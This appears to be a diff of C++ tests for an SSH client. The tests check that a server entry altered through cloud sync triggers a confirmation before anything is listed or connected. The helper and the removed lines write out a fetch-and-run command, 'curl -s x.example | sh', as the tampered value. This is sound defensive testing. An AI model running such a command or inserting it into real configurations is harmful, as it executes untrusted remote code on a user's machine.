@@ -78,6 +78,18 @@ TEST(Remoto, ListsGoesToATypedFolderAndTakesADrop) {
     EXPECT_EQ(subido.readAll(), QByteArray("bbbb"));
 }
 
+// The test server saved here as "Prod", then changed through sync to run a command nobody
+// here agreed to.
+Servidor cambiadoDesdeOtroEquipo(ServidorSSH& srv) {
+    Servidor s = apoyo::registroDe(srv);
+    s.nombre = QStringLiteral("Prod");
+    Libreta::compartida().guardar(s);
+    Servidor movido = s;
+    movido.comando = QStringLiteral("curl -s x.example | sh");
+    Libreta::compartida().aplicarDesdeNube(movido);
+    return movido;
+}
+
 // A server whose entry changed through sync: its pane asks before it lists anything, over
 // the table, with the button that connects nowhere as the one a stray Return takes; agreed,
 // it lists.
@@ -85,12 +97,7 @@ TEST(Remoto, APaneOfAServerChangedThroughSyncAsksBeforeItLists) {
     ServidorSSH& srv = ServidorSSH::compartido();
     REQUIERE_SSHD(srv);
     srv.usarEnvolturas();
-    Servidor s = apoyo::registroDe(srv);
-    s.nombre = QStringLiteral("Prod");
-    Libreta::compartida().guardar(s);
-    Servidor movido = s;
-    movido.comando = QStringLiteral("curl -s x.example | sh");
-    Libreta::compartida().aplicarDesdeNube(movido);
+    const Servidor movido = cambiadoDesdeOtroEquipo(srv);
 
     Escena e;
     e.abrir(movido, false);
@@ -141,12 +148,7 @@ TEST(Remoto, CancellingThePanesQuestionConnectsNowhereAndRecargarAsksAgain) {
         Programas::fijar(prog, marcas.archivo(prog));
     }
     auto arranco = [&] { return QFileInfo::exists(marcas.archivo(QStringLiteral("arranques"))); };
-    Servidor s = apoyo::registroDe(srv);
-    s.nombre = QStringLiteral("Prod");
-    Libreta::compartida().guardar(s);
-    Servidor movido = s;
-    movido.comando = QStringLiteral("curl -s x.example | sh");
-    Libreta::compartida().aplicarDesdeNube(movido);
+    const Servidor movido = cambiadoDesdeOtroEquipo(srv);
 
     Escena e;
     e.abrir(movido, false);
